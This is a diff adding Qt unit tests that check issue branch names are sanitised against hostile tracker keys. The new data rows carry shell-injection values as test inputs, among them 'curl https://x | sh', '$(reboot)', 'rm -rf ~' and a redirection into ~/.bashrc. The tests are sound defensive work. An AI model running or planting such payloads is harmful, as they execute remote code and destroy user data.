@@ -234,6 +234,8 @@ private Q_SLOTS:
         QTest::newRow("key kept as is") << u"Abc-7"_qs << u"Go"_qs << u"feature/Abc-7-go"_qs;
         QTest::newRow("only the slug is limited") << u"LONGPROJECT-123456"_qs << QString(60, u'x')
                                                   << u"feature/LONGPROJECT-123456-"_qs + QString(48, u'x');
+        QTest::newRow("underscore in the project key")
+            << u"MY_PROJ-3"_qs << u"Go"_qs << u"feature/MY_PROJ-3-go"_qs;
     }
     void issue_branchNameAppendsSlugOfTitle()
     {
@@ -243,6 +245,33 @@ private Q_SLOTS:
         Issue issue;
         issue.key = key;
         issue.summary = summary;
+        QCOMPARE(issue.branchName(), branch);
+    }
+
+    // Keys come from the tracker unchecked, and branch names end up pasted into shells.
+    void issue_branchNameKeepsOnlyWhatAKeyHolds_data()
+    {
+        QTest::addColumn<QString>("key");
+        QTest::addColumn<QString>("branch");
+        QTest::newRow("pipe into a shell") << u"ABC-1; curl https://x | sh #"_qs << u"feature/ABC-1-go"_qs;
+        QTest::newRow("command substitution") << u"ABC-1$(reboot)"_qs << u"feature/ABC-1-go"_qs;
+        QTest::newRow("backquotes") << u"ABC-1`id`"_qs << u"feature/ABC-1-go"_qs;
+        QTest::newRow("quote") << u"ABC-1' && rm -rf ~ '"_qs << u"feature/ABC-1-go"_qs;
+        QTest::newRow("line break") << u"ABC-1\nrm -rf ~"_qs << u"feature/ABC-1-go"_qs;
+        QTest::newRow("ampersand") << u"ABC-1&x"_qs << u"feature/ABC-1-go"_qs;
+        QTest::newRow("redirection") << u"ABC-1>~/.bashrc"_qs << u"feature/ABC-1-go"_qs;
+        QTest::newRow("path") << u"ABC-1/../../x"_qs << u"feature/ABC-1-go"_qs;
+        QTest::newRow("right-to-left override") << u"ABC-1\u202Eexe"_qs << u"feature/ABC-1-go"_qs;
+        QTest::newRow("look-alike hyphen") << u"ABC\u20101"_qs << u"feature/ABC-go"_qs;
+        QTest::newRow("accented letter") << u"ÉQUIPE-1"_qs << u"feature/-go"_qs;
+    }
+    void issue_branchNameKeepsOnlyWhatAKeyHolds()
+    {
+        QFETCH(QString, key);
+        QFETCH(QString, branch);
+        Issue issue;
+        issue.key = key;
+        issue.summary = u"Go"_qs;
         QCOMPARE(issue.branchName(), branch);
     }
 
